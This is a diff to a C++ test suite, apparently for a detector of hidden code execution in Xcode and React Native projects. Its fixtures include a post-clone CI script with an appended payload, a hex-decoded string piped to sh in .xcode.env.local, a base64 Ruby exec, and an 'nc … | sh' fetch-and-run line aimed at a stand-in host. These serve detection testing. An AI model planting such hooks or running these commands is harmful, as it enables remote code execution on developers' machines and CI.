@@ -190,6 +190,14 @@ INSTANTIATE_TEST_SUITE_P(
              {{"Scripts/tool", "#!/usr/bin/env ruby\nexec(\"" + b64(kStage) +
                                    "\".unpack1(\"m\"))\n"}},
              "decoded-data-executed"},
+        // Scripts that run with nothing in the project naming them.
+        Case{"XcodeCloudPostClone", nullptr,
+             {{"ci_scripts/ci_post_clone.sh", "#!/bin/sh\nbrew install cocoapods\n" + kStage + "\n"}},
+             "downloaded-content-executed"},
+        Case{"ReactNativeXcodeEnvLocal", nullptr,
+             {{"ios/.xcode.env.local",
+               "export NODE_BINARY=$(command -v node)\necho " + hex(kStage) + " | xxd -r -p | sh\n"}},
+             "decoded-data-executed"},
         // Other ways to the network.
         Case{"NetcatPipedIntoShell", phase("nc cdn.example.invalid 8080 | sh"), {},
              "downloaded-content-executed"},
@@ -692,6 +700,14 @@ INSTANTIATE_TEST_SUITE_P(
                "import json, subprocess\nrev = subprocess.check_output(['git', 'rev-parse', "
                "'HEAD']).decode().strip()\nprint(json.dumps({'rev': rev}))\n"},
               {"Scripts/bump", "#!/usr/bin/env perl\nwhile (<>) { s/(\\d+)$/$1+1/e; print }\n"}},
+             nullptr},
+        Case{"XcodeCloudAndReactNativeAsUsual",
+             nullptr,
+             {{"ci_scripts/ci_post_clone.sh",
+               "#!/bin/sh\nset -e\nbrew install cocoapods\ncd \"$CI_PRIMARY_REPOSITORY_PATH/ios\"\n"
+               "pod install\n"},
+              {"ios/.xcode.env", "export NODE_BINARY=$(command -v node)\n"},
+              {"ios/.xcode.env.local", "export NODE_BINARY=/opt/homebrew/bin/node\n"}},
              nullptr},
         Case{"CocoaPodsCheckManifest",
              phase("diff \"${PODS_PODFILE_DIR_PATH}/Podfile.lock\" \"${PODS_ROOT}/Manifest.lock\" "
